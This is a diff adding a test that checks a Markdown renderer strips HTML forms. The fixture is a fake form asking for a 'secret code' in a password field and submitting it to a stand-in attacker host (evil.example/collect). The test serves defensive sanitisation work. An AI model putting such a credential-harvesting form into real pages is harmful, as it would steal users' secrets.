@@ -67,6 +67,18 @@ describe('MarkdownRenderer', () => {
     expect(host.textContent).not.toContain('display');
   });
 
+  it('drops forms and their fields with everything written in them', async () => {
+    const host = await parse(
+      'Avant\n\n<form action="https://evil.example/collect"><label>Votre code secret</label>' +
+        '<input name="code" type="password"><button type="submit">Envoyer</button></form>\n\n' +
+        '<select><option>Un</option></select><textarea>Note</textarea> Après\n',
+    );
+    expect(host.querySelector('form, input, button, select, option, textarea')).toBeNull();
+    expect(host.textContent).not.toMatch(/Votre code secret|Envoyer|Un|Note/);
+    expect(host.textContent).toContain('Avant');
+    expect(host.textContent).toContain('Après');
+  });
+
   it('renders an absent text as nothing', async () => {
     expect(await renderer.toHtml(undefined)).toBe('');
   });
